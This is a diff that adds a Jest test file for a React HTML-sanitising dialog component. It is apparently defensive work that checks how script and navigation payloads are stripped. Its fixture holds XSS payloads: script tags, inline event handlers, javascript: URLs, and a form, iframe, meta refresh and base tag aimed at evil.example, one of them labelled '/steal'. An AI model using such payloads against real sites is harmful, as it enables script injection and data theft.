@@ -1,0 +1,115 @@
+/**
+ * @jest-environment jsdom
+ */
+import { act, type ReactNode } from 'react';
+
+import { HtmlBody, sanitizeDialogHtml } from './html-body.web';
+
+// Each line tries another way to run code, leave the dialog or reach outside it.
+const HOSTILE = `
+<h2>Terms</h2>
+<p id="plain">Read <b>this</b> first.</p>
+<script>window.pwned = 'script'</script>
+<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" onerror="window.pwned = 'onerror'" onload="window.pwned = 'onload'">
+<a id="js" href="javascript:window.pwned = 'javascript url'">js</a>
+<a id="policy" href="https://tallowbrik.example/privacy" target="_blank" onclick="window.pwned = 'onclick'">policy</a>
+<a id="mail" href="mailto:privacy@tallowbrik.example">mail</a>
+<a id="bare">no address</a>
+<form action="https://evil.example/steal"><input name="q"><button id="submit">Go</button></form>
+<iframe src="https://evil.example/frame"></iframe>
+<object data="https://evil.example/x.swf"></object>
+<svg><a href="javascript:window.pwned = 'svg'"><text>svg</text></a></svg>
+<style>body { display: none }</style>
+<meta http-equiv="refresh" content="0; url=https://evil.example">
+<base href="https://evil.example/">
+<div id="hover" onmouseover="window.pwned = 'onmouseover'" data-x="1">hover</div>
+`;
+
+// The project carries no react-dom types; this is the part the test uses.
+interface Root {
+  render(node: ReactNode): void;
+  unmount(): void;
+}
+const { createRoot } = jest.requireActual<{ createRoot(container: Element): Root }>('react-dom/client');
+
+declare global {
+  interface Window {
+    pwned?: string;
+  }
+}
+
+describe('HtmlBody on the web', () => {
+  let container: HTMLDivElement;
+  let root: Root;
+  const opened: string[] = [];
+
+  beforeAll(() => {
+    (globalThis as { IS_REACT_ACT_ENVIRONMENT?: boolean }).IS_REACT_ACT_ENVIRONMENT = true;
+  });
+
+  beforeEach(async () => {
+    delete window.pwned;
+    opened.length = 0;
+    container = document.createElement('div');
+    document.body.appendChild(container);
+    root = createRoot(container);
+    await act(async () => {
+      root.render(<HtmlBody html={HOSTILE} onLinkPress={(href) => opened.push(href)} textStyle={{ color: '#000000' }} />);
+    });
+  });
+
+  afterEach(() => {
+    act(() => root.unmount());
+    container.remove();
+  });
+
+  const click = (element: Element) =>
+    act(() => {
+      element.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true, button: 0 }));
+    });
+
+  it('keeps the text and drops every active or foreign part', () => {
+    expect(container.querySelector('#plain')?.textContent).toBe('Read this first.');
+    for (const selector of ['script', 'form', 'input', 'button', 'iframe', 'object', 'svg', 'style', 'meta', 'base']) {
+      expect(container.querySelector(selector)).toBeNull();
+    }
+    const html = container.innerHTML;
+    expect(html).not.toMatch(/\son[a-z]+=/i);
+    expect(html).not.toMatch(/javascript:/i);
+    expect(html).not.toMatch(/data-x/);
+    expect(window.pwned).toBeUndefined();
+  });
+
+  it('leaves no address for the browser to follow; a click passes it to the launcher only', async () => {
+    expect(container.querySelectorAll('[href]')).toHaveLength(0);
+    const policy = container.querySelector('#policy')!;
+    expect(policy.getAttribute('role')).toBe('link');
+    await click(policy);
+    await click(container.querySelector('#mail')!);
+    expect(opened).toEqual(['https://tallowbrik.example/privacy', 'mailto:privacy@tallowbrik.example']);
+    expect(window.pwned).toBeUndefined();
+  });
+
+  it('fires no inline handler and opens nothing for links without a safe address', async () => {
+    await click(container.querySelector('#js')!);
+    await click(container.querySelector('#bare')!);
+    await act(() => {
+      container.querySelector('#hover')!.dispatchEvent(new MouseEvent('mouseover', { bubbles: true }));
+    });
+    expect(opened).toEqual([]);
+    expect(window.pwned).toBeUndefined();
+  });
+
+  it('follows a link from the keyboard', async () => {
+    await act(() => {
+      container
+        .querySelector('#policy')!
+        .dispatchEvent(new KeyboardEvent('keydown', { key: 'Enter', bubbles: true, cancelable: true }));
+    });
+    expect(opened).toEqual(['https://tallowbrik.example/privacy']);
+  });
+
+  it('sanitises the same way outside a component', () => {
+    expect(sanitizeDialogHtml('<p onclick="x()">a</p><script>y()</script>')).toBe('<p>a</p>');
+  });
+});
